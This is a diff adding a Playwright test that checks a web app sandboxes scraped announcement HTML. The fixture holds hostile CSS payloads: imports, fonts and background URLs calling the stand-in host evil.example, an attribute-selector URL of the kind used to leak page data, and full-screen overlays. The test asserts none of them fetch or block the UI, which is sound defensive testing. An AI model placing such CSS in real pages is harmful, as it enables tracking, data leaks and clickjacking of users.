@@ -49,6 +49,45 @@ test('the document keeps its classes, styles and links; nothing in it runs', asy
   await expect(visiblePage(page).locator('.ad img').first()).toBeVisible();
 });
 
+test("the document's style stays inside its box and fetches nothing", async ({ page }) => {
+  const evil: string[] = [];
+  await page.route('https://evil.example/**', (route) => {
+    evil.push(route.request().url());
+    return route.abort();
+  });
+  const styled = [
+    '<style>@import url(https://evil.example/a.css);',
+    '@font-face{font-family:Evil;src:url(https://evil.example/f.woff2)}',
+    ':host{position:fixed;inset:0;z-index:2147483647;background:red}',
+    '.c7{background:url(https://evil.example/b.png)}a[href^="h"]{background:url(https://evil.example/c.png)}',
+    '.c3{color:rgb(0, 90, 40);font-family:Evil}</style>',
+    '<p class="c3"><span class="c7" id="headline">Field Day</span> <a href="https://school.example/">more</a></p>',
+    '<p class="c1" style="background-image:url(https://evil.example/d.png);font-style:italic">Bring water.</p>',
+    '<div style="position:fixed;inset:0;z-index:2147483647;background:red"></div>',
+  ].join('');
+  await page.route(SCRAPE, (route) => route.fulfill({ json: { main: styled } }));
+  await openApp(page, { at: 'announcement' });
+  const doc = docFrame(page);
+  await expect(doc.locator('#headline')).toHaveText('Field Day');
+  expect(
+    await doc.locator('p.c3').evaluate((el) => [getComputedStyle(el).color, getComputedStyle(el).fontWeight]),
+  ).toEqual(['rgb(0, 90, 40)', '400']);
+  expect(await doc.getByText('Bring water.').evaluate((el) => getComputedStyle(el).fontStyle)).toBe('italic');
+  // The header and the tab bar are not covered: they take taps.
+  await visiblePage(page).getByRole('button', { name: 'Call a school' }).click();
+  const popover = page.getByRole('dialog', { name: 'Call a school' });
+  await expect(popover).toBeVisible();
+  await page.keyboard.press('Escape');
+  await expect(popover).toHaveCount(0);
+  await page.getByRole('tab', { name: 'Calendar' }).click();
+  await expect(page.getByRole('tab', { name: 'Calendar' })).toHaveAttribute('aria-selected', 'true');
+  await page.getByRole('tab', { name: 'Announce' }).click();
+  await expect(doc.locator('#headline')).toHaveText('Field Day');
+  await page.waitForLoadState('networkidle');
+  expect(evil).toEqual([]);
+  await snapshot(page, 'announcement-hostile-style');
+});
+
 test('coming back blanks the document at once and shows the new one when it arrives', async ({ page }) => {
   let calls = 0;
   let release!: () => void;
